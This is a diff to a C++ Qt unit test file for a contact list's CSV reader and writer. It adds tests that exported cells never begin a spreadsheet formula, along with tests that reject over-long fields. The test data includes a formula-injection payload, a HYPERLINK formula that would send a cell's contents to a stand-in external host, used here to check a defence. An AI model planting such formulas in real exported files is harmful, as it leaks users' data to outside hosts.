@@ -76,6 +76,7 @@ private slots:
     void csvQuirks();
     void csvWrittenByPython_data();
     void csvWrittenByPython();
+    void csvCellsAreNeverFormulas();
     void badCsvFiles_data();
     void badCsvFiles();
     void duplicatesAndRules();
@@ -361,6 +362,37 @@ void ContactReadTest::csvWrittenByPython()
     QCOMPARE(lists::ReadCsv(lists::WriteCsv(rows)).rows, rows);
 }
 
+void ContactReadTest::csvCellsAreNeverFormulas()
+{
+    const Table rows = {{"E-MAIL", "CEP TEL-1", "NOT"},
+                        {"=HYPERLINK(\"http://x.example/?\"&A1;\"tıkla\")", "+90 532 111 22 33", "-1+2"},
+                        {"@SUM(A1:A3)", "\tsekme", "\r\nsatır"},
+                        {"'=zaten tırnaklı", "'düz", "a=b"},
+                        {"''+iki", "", "="},
+                        {"'", "''", "'a"}};
+    QTemporaryDir dir;
+    const QString path = dir.filePath("liste.csv");
+    QFile out(path);
+    QVERIFY(out.open(QIODevice::WriteOnly));
+    out.write(lists::WriteCsv(rows));
+    out.close();
+    // What a spreadsheet would find in each cell: nothing that starts a formula.
+    const QJsonArray read = QJsonDocument::fromJson(runPython({"csv", path}, {})).object().value("rows").toArray();
+    QCOMPARE(read.size(), rows.size());
+    for (int r = 0; r < rows.size(); ++r) {
+        for (int c = 0; c < rows[r].size(); ++c) {
+            const QString cell = read[r].toArray()[c].toString();
+            QVERIFY2(cell.isEmpty() || !QString("=+-@\t\r").contains(cell.front()), qPrintable(cell));
+            const QString text = QString(rows[r][c]).remove(QRegularExpression("^'*"));
+            const bool guarded = !text.isEmpty() && QString("=+-@\t\r").contains(text.front());
+            QCOMPARE(cell, guarded ? "'" + rows[r][c] : cell);
+        }
+    }
+    QCOMPARE(read[3].toArray()[1].toString(), QString("'düz"));
+    // Our own reader gives every text back as it was.
+    QCOMPARE(lists::ReadCsv(fileContent(path)).rows, rows);
+}
+
 void ContactReadTest::badCsvFiles_data()
 {
     QTest::addColumn<QByteArray>("file");
@@ -373,6 +405,15 @@ void ContactReadTest::badCsvFiles_data()
     QTest::newRow("binary") << QByteArray("\x89PNG\r\n\x1a\n\x00\x00\x00\rIHDR", 16)
                             << "DOSYA METİN DEĞİL; BİR VCARD YA DA CSV DOSYASI SEÇİN.";
     QTest::newRow("empty") << QByteArray("\r\n\r\n") << "CSV DOSYASINDA BAŞLIK SATIRI YOK.";
+    const QByteArray longField(lists::kMaxCsvField + 1, 'x');
+    const QString tooLong = QString("CSV DOSYASININ 2. SATIRINDA %1 KARAKTERDEN UZUN BİR ALAN VAR; DOSYA OKUNMADI.")
+                                .arg(lists::kMaxCsvField);
+    QTest::newRow("a field past the limit") << "AD,TEL\r\n" + longField + ",1\r\n" << tooLong;
+    QTest::newRow("a quoted field past the limit") << "AD,TEL\r\n\"" + longField + "\",1\r\n" << tooLong;
+    QTest::newRow("a field past the limit, in pieces")
+        << "AD,TEL\r\n\"" + QByteArray(lists::kMaxCsvField / 2, 'x') + "\"\"" + QByteArray(lists::kMaxCsvField / 2, 'y')
+               + "\",1\r\n"
+        << tooLong;
 }
 
 void ContactReadTest::badCsvFiles()
